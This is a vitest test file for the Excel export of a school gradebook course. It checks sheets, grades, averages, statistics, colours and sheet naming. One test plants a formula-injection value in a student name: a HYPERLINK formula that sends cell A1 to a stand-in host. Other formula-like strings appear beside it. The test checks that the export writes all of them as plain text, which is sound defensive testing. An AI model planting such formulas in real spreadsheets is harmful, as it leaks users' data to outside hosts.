import ExcelJS from 'exceljs';
import { afterEach, describe, expect, it } from 'vitest';
import { documentFixture } from '../../../../tests/support/gradebook';
import { columnStatistics, computeStudentSummary, round } from '../../../shared/grades';
import { setLanguage } from '../../../shared/i18n';
import type { Document } from '../../../shared/model/types';
import type { Route } from '../../app/state';
import { buildCourseContext } from './context';
import { buildCourseWorkbook, scaleColours } from './xlsx';

// The sheet-name test switches to English; without this reset, a test running after it would look
// for Italian titles such as 'Media finale' and fail.
afterEach(() => setLanguage('it'));

/**
 * Takes the first course of the first class of the first year; the fixture must have all three, as
 * the assertions are not checked at run time.
 */
function ctxFor(doc: Document) {
  const year = doc.years[0]!;
  const klass = year.classes[0]!;
  const course = klass.courses[0]!;
  // The cast lets the route carry just the view and the course id.
  return buildCourseContext({ year, klass, course }, { view: 'course', courseId: course.id } as Route);
}

/** Writes the workbook and reads it back, as a teacher's spreadsheet program would. */
async function roundTrip(doc: Document, decimals = 2): Promise<ExcelJS.Workbook> {
  const s = doc.settings;
  // `decimals` comes after the spread so that it overrides the fixture's own setting.
  const wb = await buildCourseWorkbook(ctxFor(doc), { ...s, decimals });
  const back = new ExcelJS.Workbook();
  await back.xlsx.load(await wb.xlsx.writeBuffer());
  return back;
}

/** Row of a student by the name in the first column. */
function rowOf(ws: ExcelJS.Worksheet, name: string): ExcelJS.Row {
  // Students start at row 3, under the titles and the dates.
  for (let r = 3; r <= ws.rowCount; r++) if (ws.getRow(r).getCell(1).value === name) return ws.getRow(r);
  throw new Error(`no row for ${name}`);
}

function columnOf(ws: ExcelJS.Worksheet, title: string): number {
  const row = ws.getRow(1);
  for (let c = 1; c <= row.cellCount; c++) if (row.getCell(c).value === title) return c;
  // The period test relies on this throw to prove that a column is absent.
  throw new Error(`no column ${title}`);
}

describe('Excel export of a course', () => {
  it('has a sheet for the whole year and one per period, with frozen names and header rows', async () => {
    const wb = await roundTrip(documentFixture());
    expect(wb.worksheets.map((ws) => ws.name)).toEqual(['Intero anno', '1° trimestre', 'Pentamestre']);
    for (const ws of wb.worksheets) {
      expect(ws.views[0]).toMatchObject({ state: 'frozen', xSplit: 1, ySplit: 2 });
      // Students in the class list's order.
      expect([3, 4, 5].map((r) => ws.getRow(r).getCell(1).value)).toEqual([
        'Bianchi Marco',
        'Rossi Giulia',
        'Verdi Anna',
      ]);
    }
    const year = wb.getWorksheet('Intero anno')!;
    expect(year.getRow(1).getCell(2).value).toBe('Interrogazione');
    expect(year.getRow(2).getCell(2).numFmt).toBe('dd/mm/yyyy');
    // Compared in UTC, because the date is written as midnight UTC; a local date could fall on the
    // day before.
    expect((year.getRow(2).getCell(2).value as Date).toISOString().slice(0, 10)).toBe('2025-09-15');
    // The first period holds only its own columns.
    const first = wb.getWorksheet('1° trimestre')!;
    expect(() => columnOf(first, 'Verifica 2')).toThrow();
    expect(columnOf(first, 'Verifica 1')).toBeGreaterThan(1);
  });

  it('writes grades as numbers with their typed form and comment in a note, absences as "A", tinted by the scale', async () => {
    const ws = (await roundTrip(documentFixture())).getWorksheet('Intero anno')!;
    const rossi = rowOf(ws, 'Rossi Giulia');
    const bianchi = rowOf(ws, 'Bianchi Marco');
    const plus = rossi.getCell(columnOf(ws, 'Verifica 2'));
    expect(plus.value).toBe(7.25);
    expect(plus.note).toBe('7+\nbene');
    const six = rossi.getCell(columnOf(ws, 'Verifica 1'));
    expect(six.value).toBe(6);
    // The typed "6" equals its number as text, so it gets no note, unlike "7+", stored as 7.25.
    expect(six.note).toBeUndefined();
    expect((six.fill as ExcelJS.FillPattern).fgColor?.argb).toBe(scaleColours(6, documentFixture().settings)!.fill);
    expect(bianchi.getCell(columnOf(ws, 'Verifica 1')).note).toBe('7½');
    expect(bianchi.getCell(columnOf(ws, 'Verifica')).value).toBe('A');
    const noteOnly = bianchi.getCell(columnOf(ws, 'Interrogazione'));
    expect(noteOnly.value).toBeNull();
    expect(noteOnly.note).toBe('solo nota');
    expect(rossi.getCell(columnOf(ws, 'Voti rapidi: Domanda')).value).toBe(7);
  });

  // Zero decimals takes the other branch of the number format: '0', with no decimal point.
  it.each([2, 0, 3])('writes averages as numbers rounded to %i decimals, formatted so', async (decimals) => {
    const doc = documentFixture();
    const ws = (await roundTrip(doc, decimals)).getWorksheet('Pentamestre')!;
    const course = doc.years[0]!.classes[0]!.courses[0]!;
    const summary = computeStudentSummary(course, 'st1', 't2');
    const final = rowOf(ws, 'Rossi Giulia').getCell(columnOf(ws, 'Media finale'));
    expect(final.value).toBe(round(summary.final!, decimals));
    expect(final.numFmt).toBe(decimals === 0 ? '0' : `0.${'0'.repeat(decimals)}`);
    const scritti = rowOf(ws, 'Rossi Giulia').getCell(columnOf(ws, 'Media Scritti'));
    expect(scritti.value).toBe(round(summary.groups.find((g) => g.id === 'g1')!.mean!, decimals));
    // A student without grades has empty averages, not zeros.
    expect(rowOf(ws, 'Verdi Anna').getCell(columnOf(ws, 'Media finale')).value).toBeNull();
  });

  it('writes the class means and the statistics block under the students, as numbers', async () => {
    const doc = documentFixture();
    const course = doc.years[0]!.classes[0]!.courses[0]!;
    const students = doc.years[0]!.classes[0]!.students;
    const ws = (await roundTrip(doc)).getWorksheet('Intero anno')!;
    const labels = ['Media di classe', 'Voti', 'Mediana', 'Minimo', 'Massimo', 'Insufficienti'];
    // Right under the last student, in this order.
    const first = 3 + students.length;
    expect(labels.map((_, k) => ws.getRow(first + k).getCell(1).value)).toEqual(labels);
    const scale = doc.settings;
    const figures = (values: Parameters<typeof columnStatistics>[0], col: number) => {
      const s = columnStatistics(values, scale);
      const cells = labels.map((_, k) => ws.getRow(first + k).getCell(col));
      const expected = [s.mean, s.count, s.median, s.lowest, s.highest, s.belowPass].map((v, k) =>
        v === null ? null : k === 1 || k === 5 ? v : round(v, 2),
      );
      expect(cells.map((c) => c.value)).toEqual(expected);
      // Marks with the averages' decimals, counts as whole numbers.
      expect(cells[2]!.numFmt).toBe('0.00');
      expect(cells[1]!.numFmt).toBeUndefined();
    };
    // A grade column: its marks, the absence and the note-only cell left out.
    for (const title of ['Verifica 1', 'Verifica 2', 'Interrogazione']) {
      const id = course.assessments.find((a) => a.title === title)!.id;
      figures(
        students.map((s) => course.grades[s.id]?.[id]),
        columnOf(ws, title),
      );
    }
    // The final average's column: the students' finals.
    figures(
      students.map((s) => computeStudentSummary(course, s.id, 'all').final),
      columnOf(ws, 'Media finale'),
    );
    // A column with no mark at all has a count of 0 and no figures.
    const verifica = columnOf(ws, 'Verifica');
    expect(ws.getRow(first).getCell(verifica).value).toBeNull();
    expect(ws.getRow(first + 1).getCell(verifica).value).toBe(0);
  });

  it('writes names, titles and raw texts that look like formulas as plain text, and no formula anywhere', async () => {
    const doc = documentFixture();
    const klass = doc.years[0]!.classes[0]!;
    const course = klass.courses[0]!;
    const hostile = '=HYPERLINK("http://x.invalid/?"&A1;"clic")';
    klass.students[0]!.lastName = hostile;
    klass.students[0]!.firstName = '';
    course.assessments.find((a) => a.id === 'a1')!.title = '+1+1';
    course.quickSeries[0]!.name = '@SUM(A1)';
    course.quickSeries[0]!.assessments[0]!.title = '-3';
    // Raw texts as a file may hold them, beside a number and without one.
    course.grades.st1!.a1 = { value: 7, raw: '=7', note: '@SUM(A1)' };
    course.grades.st1!.a3 = { value: null, raw: '=1+1', note: '' };
    const wb = await roundTrip(doc);
    const ws = wb.getWorksheet('Intero anno')!;
    const student = rowOf(ws, hostile);
    expect(student.getCell(columnOf(ws, '+1+1')).value).toBe(7);
    expect(student.getCell(columnOf(ws, '+1+1')).note).toBe('=7\n@SUM(A1)');
    expect(student.getCell(columnOf(ws, 'Interrogazione')).value).toBe('=1+1');
    expect(columnOf(ws, '@SUM(A1): -3')).toBeGreaterThan(1);
    expect(columnOf(ws, 'Media @SUM(A1)')).toBeGreaterThan(1);

    const kinds = new Set<ExcelJS.ValueType>();
    for (const sheet of wb.worksheets) {
      sheet.eachRow((row) =>
        row.eachCell((cell) => {
          kinds.add(cell.type);
          expect(cell.formula, `${sheet.name}!${cell.address}`).toBeUndefined();
        }),
      );
    }
    // Every cell is a plain value: text, number or date.
    expect(kinds).toEqual(new Set([ExcelJS.ValueType.String, ExcelJS.ValueType.Number, ExcelJS.ValueType.Date]));
  });

  it('scale colours go from red below the pass mark over yellow to green', () => {
    const scale = { gradeMin: 1, gradeMax: 10, sufficiency: 6, decimals: 2 };
    const [low, pass, high] = [3, 6, 10].map((v) => scaleColours(v, scale)!.fill);
    // The string is alpha, red, green, blue in two hex digits each, so reading starts at index 2
    // to skip the alpha.
    const rgb = (argb: string) => [2, 4, 6].map((i) => Number.parseInt(argb.slice(i, i + 2), 16));
    const [r1, g1] = rgb(low!);
    const [r2, g2, b2] = rgb(pass!);
    const [r3, g3] = rgb(high!);
    expect(r1).toBeGreaterThan(g1!);
    // Yellow means that red and green both exceed blue.
    expect(r2! > b2! && g2! > b2!).toBe(true);
    expect(g3).toBeGreaterThan(r3!);
  });

  it('names the sheets in the interface language and keeps period names Excel accepts', async () => {
    setLanguage('en');
    const doc = documentFixture();
    const course = doc.years[0]!.classes[0]!.courses[0]!;
    // Both names clean up to the same text apart from case: slash, colon and brackets become
    // hyphens and the outer apostrophes go. The second sheet therefore gets " (2)".
    course.terms[0]!.name = "'Trimestre 1/2: [prova]'";
    course.terms[1]!.name = 'trimestre 1-2- -prova-';
    const wb = await roundTrip(doc);
    expect(wb.worksheets.map((ws) => ws.name)).toEqual([
      'Whole year',
      'Trimestre 1-2- -prova-',
      'trimestre 1-2- -prova- (2)',
    ]);
    expect(wb.getWorksheet('Whole year')!.getRow(1).getCell(1).value).toBe('Student');
  });
});
